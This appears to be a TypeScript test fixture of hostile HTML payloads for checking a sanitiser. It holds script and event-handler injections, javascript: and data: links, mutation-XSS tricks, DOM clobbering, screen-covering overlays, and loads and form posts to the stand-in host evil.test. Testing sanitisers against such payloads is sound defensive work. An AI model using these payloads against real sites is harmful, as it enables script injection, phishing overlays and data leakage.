// Hostile HTML the sanitised views are tried with (unit tests over the sanitiser's
// output and an end-to-end pass through the player). Every payload tries one of:
// running script (it would set `window.__pwned`), navigating, loading from
// evil.test, or covering the screen.

export interface Payload {
  name: string;
  html: string;
}

export const EVIL_HOST = 'evil.test';

export const HTML_PAYLOADS: Payload[] = [
  // script and event attributes
  { name: 'script element', html: '<script>window.__pwned=1</script>' },
  { name: 'img onerror', html: '<img src="x" onerror="window.__pwned=2">' },
  { name: 'svg onload', html: '<svg onload="window.__pwned=3"></svg>' },
  { name: 'script inside svg', html: '<svg><script>window.__pwned=4</script></svg>' },
  { name: 'body onload', html: '<body onload="window.__pwned=5">b</body>' },
  { name: 'details ontoggle', html: '<details open ontoggle="window.__pwned=6"><summary>s</summary>d</details>' },
  { name: 'marquee onstart', html: '<marquee onstart="window.__pwned=7">m</marquee>' },
  { name: 'mouse event on text', html: '<b onmouseover="window.__pwned=8" onclick="window.__pwned=8">hover</b>' },
  { name: 'focus event with autofocus', html: '<div tabindex="1" autofocus onfocus="window.__pwned=9">f</div>' },
  { name: 'animation event', html: '<p style="animation-name:x" onanimationstart="window.__pwned=10">a</p>' },
  // links that run or navigate
  { name: 'javascript: link', html: '<a href="javascript:window.__pwned=11">j</a>' },
  { name: 'mixed-case javascript: with spaces', html: '<a href="  jAvAsCrIpT:window.__pwned=12">j</a>' },
  { name: 'javascript: with an entity tab', html: '<a href="java&#x09;script:window.__pwned=13">j</a>' },
  { name: 'data: html link', html: '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xNDwvc2NyaXB0Pg==">d</a>' },
  { name: 'vbscript: link', html: '<a href="vbscript:msgbox(15)">v</a>' },
  { name: 'svg xlink javascript', html: '<svg><a xlink:href="javascript:window.__pwned=16"><text x="0" y="10">x</text></a></svg>' },
  { name: 'link that covers the screen', html: '<a href="https://evil.test/17" target="_top" style="position:fixed;inset:0;z-index:99999;display:block">tap</a>' },
  // frames, objects, forms
  { name: 'iframe javascript:', html: '<iframe src="javascript:parent.__pwned=18"></iframe>' },
  { name: 'iframe srcdoc', html: '<iframe srcdoc="&lt;script&gt;parent.__pwned=19&lt;/script&gt;"></iframe>' },
  { name: 'iframe from outside', html: '<iframe src="https://evil.test/20"></iframe>' },
  { name: 'object', html: '<object data="https://evil.test/21.swf"></object>' },
  { name: 'embed', html: '<embed src="https://evil.test/22.swf">' },
  { name: 'form posting outside', html: '<form action="https://evil.test/23"><input name="q" autofocus><button>go</button></form>' },
  { name: 'button formaction', html: '<button formaction="javascript:window.__pwned=24">b</button>' },
  { name: 'image input', html: '<input type="image" src="https://evil.test/25.png">' },
  { name: 'isindex', html: '<isindex action="javascript:window.__pwned=26" type="image">' },
  // document-level elements
  { name: 'base', html: '<base href="https://evil.test/27/"><a href="x">rel</a>' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.test/28">' },
  { name: 'link stylesheet', html: '<link rel="stylesheet" href="https://evil.test/29.css">' },
  { name: 'style @import', html: '<style>@import url(https://evil.test/30.css);</style>' },
  { name: 'style sheet background', html: '<style>body{background:url(https://evil.test/31.png)}</style>' },
  // loads through CSS and attributes
  { name: 'inline url()', html: '<p style="background:url(https://evil.test/32.png)">bg</p>' },
  { name: 'image-set()', html: "<p style=\"background-image:image-set('https://evil.test/33.png' 1x)\">is</p>" },
  { name: '-webkit-image-set()', html: '<p style="background-image:-webkit-image-set(url(https://evil.test/34.png) 1x)">wis</p>' },
  { name: 'escaped url()', html: '<p style="background:u\\72l(https://evil.test/35.png)">esc</p>' },
  { name: 'url() split by a comment', html: '<p style="background:ur/**/l(https://evil.test/36.png)">cm</p>' },
  { name: 'expression()', html: '<p style="width:expression(window.__pwned=37)">ex</p>' },
  { name: 'behavior url', html: '<p style="behavior:url(https://evil.test/38.htc)">beh</p>' },
  { name: 'font face source', html: '<p style="font-family:x;src:url(https://evil.test/39.woff)">font</p>' },
  { name: 'color holding url()', html: '<p style="color:url(https://evil.test/40.png);background-color:rgb(1,2,3)">c</p>' },
  { name: 'picture from outside', html: '<img src="https://evil.test/41.png">' },
  { name: 'picture by scheme-relative address', html: '<img src="//evil.test/42.png">' },
  { name: 'srcset from outside', html: '<img src="toeic/ok.png" srcset="https://evil.test/43.png 1x">' },
  { name: 'table background', html: '<table background="https://evil.test/44.png"><tr><td>t</td></tr></table>' },
  { name: 'video poster and source', html: '<video poster="https://evil.test/45.png" autoplay><source src="https://evil.test/45.mp4"></video>' },
  { name: 'audio autoplay', html: '<audio src="https://evil.test/46.mp3" autoplay></audio>' },
  // mutation XSS
  { name: 'mXSS through noscript', html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=47>"></noscript>' },
  { name: 'mXSS through math and style', html: '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=48></style></mglyph></table></mtext></math>' },
  { name: 'mXSS through svg and style', html: '<svg><p><style><img src=x onerror=window.__pwned=49></style></p></svg>' },
  { name: 'mXSS through template', html: '<template><img src=x onerror=window.__pwned=50></template>' },
  { name: 'unclosed comment trick', html: '<!--<img src="--><img src=x onerror=window.__pwned=51>-->' },
  // overlays and boxes that leave their place
  { name: 'fixed overlay', html: '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>' },
  { name: 'absolute full-screen box', html: '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9999">abs</div>' },
  { name: 'sticky box', html: '<div style="position:sticky;top:0;z-index:9999">sticky</div>' },
  { name: 'huge transform', html: '<div style="transform:scale(50);transform-origin:0 0">big</div>' },
  { name: 'negative margin', html: '<div style="margin-top:-2000px;height:5000px">neg</div>' },
  { name: 'huge font', html: '<p style="font-size:500px">huge</p>' },
  { name: 'full-screen picture', html: '<img src="toeic/ok.png" width="5000" height="5000" style="position:fixed;inset:0;width:100vw;height:100vh">' },
  { name: 'dialog element', html: '<dialog open style="position:fixed;inset:0">modal</dialog>' },
  { name: 'popover', html: '<div popover="manual" id="p">pop</div>' },
  // clobbering and allowed look
  { name: 'DOM clobbering', html: '<form name="getElementById"></form><img name="cookie"><a id="location" href="https://evil.test/61">l</a>' },
  { name: 'allowed look only', html: '<p style="color:#c00; text-align:center; font-weight:bold; position:fixed; top:0">mixed</p>' },
];
